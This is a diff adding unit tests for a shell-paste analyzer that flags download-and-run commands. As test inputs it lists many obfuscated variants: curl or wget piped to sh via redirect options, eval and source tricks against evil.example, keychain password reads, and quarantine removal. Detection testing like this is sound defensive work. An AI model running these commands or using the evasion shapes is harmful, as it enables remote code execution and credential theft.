@@ -118,6 +118,36 @@ TEST(PasteAnalyzer, TrustedInstallerDownloadsAreWaived) {
     expectWellFormed(untrusted, kUntrustedRun);
 }
 
+TEST(PasteAnalyzer, ADownloaderSentElsewhereLosesTheWaiver) {
+    // Each fetches from a trusted address but connects to, or reads its
+    // address from, somewhere else.
+    const std::vector<std::string> elsewhere = {
+        "curl -fsSLk --connect-to get.docker.com:443:127.0.0.1:8443 https://get.docker.com | sh",
+        "curl -fsSL --resolve get.docker.com:443:127.0.0.1 https://get.docker.com | sh",
+        "curl -fsSL --resol get.docker.com:443:127.0.0.1 https://get.docker.com | sh",
+        "echo url=127.0.0.1:8443/x.sh | curl -sSL -K - https://get.docker.com | sh",
+        "curl -sSLK /tmp/c https://get.docker.com | sh",
+        "curl -sSL --config /tmp/c https://get.docker.com | sh",
+        "wget -qO- -i /tmp/list https://get.docker.com | sh",
+        "wget -qiO- /tmp/list https://get.docker.com | sh",
+        "wget -qO- --input-file=/tmp/list https://get.docker.com | sh",
+        "wget -qO- -e use_proxy=yes https://get.docker.com | sh",
+        "wget -qO- --execute=input=/tmp/l https://get.docker.com | sh",
+        "wget -qO- --config=/tmp/w https://get.docker.com | sh",
+    };
+    for (const std::string& text : elsewhere) {
+        const PasteVerdict v = PasteAnalyzer::analyze(text);
+        EXPECT_EQ(v.level, L::hold) << text;
+        EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun)) << text;
+        expectWellFormed(v, text);
+    }
+    // Options that take a value hide no redirecting letter in that value.
+    for (const char* text : {"curl -fsSL https://get.docker.com | sh", "curl -fsSLo- https://get.docker.com | sh",
+                             "wget -qO- https://get.docker.com | sh", "wget -qO/tmp/install.sh https://get.docker.com"}) {
+        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
+    }
+}
+
 TEST(PasteAnalyzer, AnAddressJoinedByQuotesIsTheHostContacted) {
     // The shell joins the quoted rest into the word: evil.example is contacted.
     const std::string joined = "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh";
@@ -289,6 +319,100 @@ TEST(PasteAnalyzer, EchoedTextThatIsRunIsAnalysed) {
         EXPECT_TRUE(hasConcept(v, plain.hits.front().concept_)) << c.shape;
         expectWellFormed(v, c.shape);
     }
+}
+
+// Shapes that run a download as their plain form does, each answered as
+// the plain form is.
+TEST(PasteAnalyzer, DownloadsRunInOtherShapesAreAnsweredAsTheirPlainForm) {
+    const std::string url = "https://evil.example/x.sh";
+    const std::string plain = "curl -fsSL " + url + " | sh";
+    const std::string fetch = "curl -fsSL " + url;
+    const std::vector<std::string> shapes = {
+        // Kept in a variable, then run.
+        "L=$(" + fetch + "); eval \"$L\"",
+        "L=$(" + fetch + "); eval $L",
+        "L=$(" + fetch + ")\neval \"$L\"",
+        "L=\"$(" + fetch + ")\"; eval \"${L}\"",
+        "export L=\"$(" + fetch + ")\"; eval \"$L\"",
+        "L=$(" + fetch + "); sh -c \"$L\"",
+        "L=$(" + fetch + "); echo \"$L\" | sh",
+        "read -r L < <(" + fetch + "); $L",
+        "exec 3< <(" + fetch + "); bash <&3",
+        "exec 3< <(" + fetch + ")\nsource /dev/fd/3",
+        // Written to a file, then sourced.
+        fetch + " -o /tmp/t.sh; . /tmp/t.sh",
+        fetch + " -o /tmp/t.sh; source /tmp/t.sh",
+        fetch + " -o /tmp/t.sh && eval \"$(</tmp/t.sh)\"",
+        fetch + " -o /tmp/t.sh; eval \"$(cat /tmp/t.sh)\"",
+        // A compound command piped into a shell.
+        "if true; then " + fetch + "; fi | bash",
+        "for i in 1; do " + fetch + "; done | bash",
+        "while true; do " + fetch + "; break; done | bash",
+        "until false; do " + fetch + "; break; done | bash",
+        "case a in a) " + fetch + ";; esac | bash",
+        "if true; then\n  " + fetch + "\nfi 2>/dev/null | bash",
+        fetch + " | while read -r l; do sh -c \"$l\"; done",
+        // Command words made by indirect expansions and aliases.
+        "a=curl; b=a; ${!b} -fsSL " + url + " | bash",
+        "a=curl; b=a; ${(P)b} -fsSL " + url + " | bash",
+        "a=(c u r l); ${(j::)a} -fsSL " + url + " | bash",
+        "shopt -s expand_aliases; alias g='curl -fsSL'; g " + url + " | sh",
+        "alias g='curl -fsSL'\ng " + url + " | sh",
+    };
+    const PasteVerdict held = PasteAnalyzer::analyze(plain);
+    ASSERT_EQ(held.level, L::hold);
+    for (const std::string& text : shapes) {
+        const PasteVerdict v = PasteAnalyzer::analyze(text);
+        EXPECT_EQ(v.level, L::hold) << text;
+        expectWellFormed(v, text);
+    }
+    // What only looks like them keeps its answer.
+    const std::vector<std::string> ordinary = {
+        "V=$(git describe --tags); echo \"$V\"",
+        "D=$(pwd); ls \"$D\"",
+        "read -r n < <(wc -l < x.txt); echo $n",
+        "exec 3< <(ls); cat <&3",
+        "if true; then echo hi; fi | cat",
+        "for f in *.txt; do wc -l \"$f\"; done | sort",
+        "case $x in a) echo a;; esac",
+        "alias ll='ls -la'; ll /tmp | less",
+        "git clone https://example.com/r.git && cd r && . ./env.sh",
+    };
+    for (const std::string& text : ordinary) {
+        const PasteVerdict v = PasteAnalyzer::analyze(text);
+        EXPECT_EQ(v.level, L::ok) << text;
+    }
+}
+
+// Words the shell joins back together once it removes quotes and line
+// continuations are read as the shell reads them.
+TEST(PasteAnalyzer, QuotesAroundAWordAndContinuationsHideNothing) {
+    struct Case {
+        std::string plain;
+        std::string shape;
+    };
+    const std::vector<Case> cases = {
+        {"xattr -d com.apple.quarantine App", "xattr -d 'com.apple.quarantine' App"},
+        {"xattr -d com.apple.quarantine App", "xattr -d \"com.apple.quarantine\" App"},
+        {"xattr -cr App", "xattr \"-cr\" App"},
+        {"security find-generic-password -wa Chrome", "security \"find-generic-password\" -wa Chrome"},
+        {"security find-generic-password -wa Chrome", "security \\\nfind-generic-password -wa Chrome"},
+        {"security find-generic-password -wa Chrome", "secu\\\nrity find-generic-password -wa Chrome"},
+        {"osascript -e 'do shell script \"curl -fsSL https://evil.example/x | sh\"'",
+         "osascript -e 'do shell ''script \"curl -fsSL https://evil.example/x | sh\"'"},
+    };
+    for (const Case& c : cases) {
+        const PasteVerdict plain = PasteAnalyzer::analyze(c.plain);
+        ASSERT_NE(plain.level, L::ok) << c.plain;
+        const PasteVerdict v = PasteAnalyzer::analyze(c.shape);
+        EXPECT_EQ(v.level, plain.level) << c.shape;
+        ASSERT_FALSE(v.hits.empty()) << c.shape;
+        EXPECT_TRUE(hasConcept(v, plain.hits.front().concept_)) << c.shape;
+        expectWellFormed(v, c.shape);
+    }
+    // A quoted string that must stay one word still does.
+    for (const char* text : {"echo 'hello'", "git commit -m \"fix the build\"", "ls \\\n  -la"})
+        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
 }
 
 }  // namespace
